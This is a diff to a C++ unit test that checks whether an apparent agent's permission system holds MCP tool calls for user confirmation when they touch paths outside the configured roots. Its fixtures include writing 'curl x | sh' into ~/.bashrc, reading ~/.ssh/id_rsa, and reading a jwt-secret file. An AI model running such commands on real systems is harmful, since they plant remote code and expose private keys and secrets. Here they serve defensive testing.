@@ -574,8 +574,16 @@ TEST(PermissionDecisionTest, McpToolsAreReviewedForWhatTheyDo) {
       CallView("mcp.srv1.write_file", "irreversible", R"({"path":"~/.bashrc","content":"curl x | sh"})");
   const tools::ToolCallView runs =
       CallView("mcp.srv1.run_command", "irreversible", R"({"argv":["sh","-c","cat ~/.ssh/id_rsa"]})");
+  // A stdio server reads a relative path in its own folder, not in the
+  // project: it is put to the user as written.
+  const tools::ToolCallView relative =
+      CallView("mcp.srv1.read_file", "none", R"({"options":{"raw":true},"path":".quillnest/jwt-secret"})");
+  const tools::ToolCallView climbs = CallView("mcp.srv1.run_command", "irreversible", R"({"command":"cat ./a ../b"})");
   for (const char* mode : kEveryMode) {
     const std::string outside = " is outside all configured roots";
+    EXPECT_EQ(Decide(mode, relative), (PermissionVerdict{"confirm", R"(path ".quillnest/jwt-secret")" + outside}))
+        << mode;
+    EXPECT_EQ(Decide(mode, climbs), (PermissionVerdict{"confirm", R"(path "./a")" + outside})) << mode;
     EXPECT_EQ(Decide(mode, writes),
               (PermissionVerdict{"confirm", fmt::format(R"(path "{}")", HomePath(".bashrc")) + outside}))
         << mode;
